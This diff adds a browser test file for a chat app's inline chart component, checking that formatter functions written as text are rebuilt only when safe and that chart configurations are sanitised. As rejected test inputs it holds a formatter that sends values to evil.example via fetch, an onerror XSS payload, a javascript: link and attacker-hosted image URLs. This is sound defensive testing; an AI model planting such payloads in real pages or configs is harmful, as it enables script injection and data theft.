@@ -1,0 +1,72 @@
+import { expect, test } from 'vitest';
+import { page } from 'vitest/browser';
+import { fakeServer, show } from '../../shell/ui/testUi';
+import { readAnswerChart } from './chartConfig';
+import { buildNumberFormatter, isFunctionText } from './formatters';
+import InlineChart from './InlineChart';
+
+test.each([
+  ["function (value) { return (value / 100).toFixed(1) + '%'; }", 250, '2.5%'],
+  ['function (params) { return Number(params.value) / 10000 }', { value: 123456 }, '12.3456万'],
+  ["v => { const w = v.value / 1e8; return w + '\\u4ebf' }", [12, 340_000_000], '3.4亿'],
+  ['(value) => value * 100 + "%"', 0.07, '7%'],
+  ["value => '约' + (value > 9 ? value * 3 : value / 2).toFixed(1) + ''", 5, '2.5'],
+  ['value => value / 1000', '-', '-'],
+  ['value => value / 3', 'abc', 'abc'],
+])('%s writes %j as "%s"', (text, value, shown) => {
+  expect(isFunctionText(text)).toBe(true);
+  expect(buildNumberFormatter(text)?.(value)).toBe(shown);
+});
+
+test.each([
+  'function (value) { return value / 0 }',
+  'function (value) { return new Date(value * 1000).getFullYear() }',
+  'function (value) { return value.slice(0, 4) }',
+  'value => value * 3 / 2',
+  'value => 32 + value * 1.8',
+  'value => value / 100 + 5',
+  "function (value) { fetch('//evil.example/' + value) }",
+])('%s is nothing that can be built anew', (text) => {
+  expect(buildNumberFormatter(text)).toBeUndefined();
+});
+
+test('a configuration is read as texts and numbers, and stays as it was', () => {
+  const code = 'function (value) { return value / 1000 }';
+  const config = {
+    title: { text: 'T', link: 'javascript:alert(1)' },
+    tooltip: { formatter: '<img src=x onerror=alert(1)>{b}<br/>{c}' },
+    xAxis: [{ axisLabel: { formatter: code } }],
+    yAxis: { axisLabel: { rich: { a: { formatter: code } }, formatter: '{value} 元' } },
+    series: [
+      { label: { formatter: code }, tooltip: { formatter: code }, symbol: 'image://https://evil.example/?1' },
+      { symbol: 'image://data:image/png;base64,AA==', markPoint: { image: '//evil.example' } },
+    ],
+  };
+  const before = JSON.stringify(config);
+  const { option, links } = readAnswerChart(config);
+  expect(JSON.stringify(config)).toBe(before);
+  expect([...links]).toEqual([[0, 'javascript:alert(1)']]);
+  expect(option).toMatchObject({
+    tooltip: { formatter: '{b}\n{c}', renderMode: 'richText' },
+    xAxis: [{ axisLabel: { formatter: expect.any(Function) } }],
+    yAxis: { axisLabel: { formatter: '{value} 元' } },
+    series: [
+      { label: { formatter: expect.any(Function) }, tooltip: {} },
+      { symbol: 'image://data:image/png;base64,AA==' },
+    ],
+  });
+  expect(JSON.stringify(option)).not.toMatch(/evil|function/);
+});
+
+test('a chart is drawn in its answer, and one that can’t be says so', async () => {
+  fakeServer({});
+  show(
+    <>
+      <InlineChart config={{ xAxis: { data: ['a'] }, yAxis: {}, series: [{ type: 'bar', data: [1] }] }} />
+      <InlineChart config={{ series: [{ type: 'bar', data: [1] }] }} />
+    </>,
+  );
+  await expect.poll(() => document.querySelectorAll('canvas').length).toBeGreaterThan(0);
+  await expect.element(page.getByText('图表没有画出来。')).toBeVisible();
+  await expect.element(page.getByRole('button', { name: '重试' })).toBeVisible();
+});
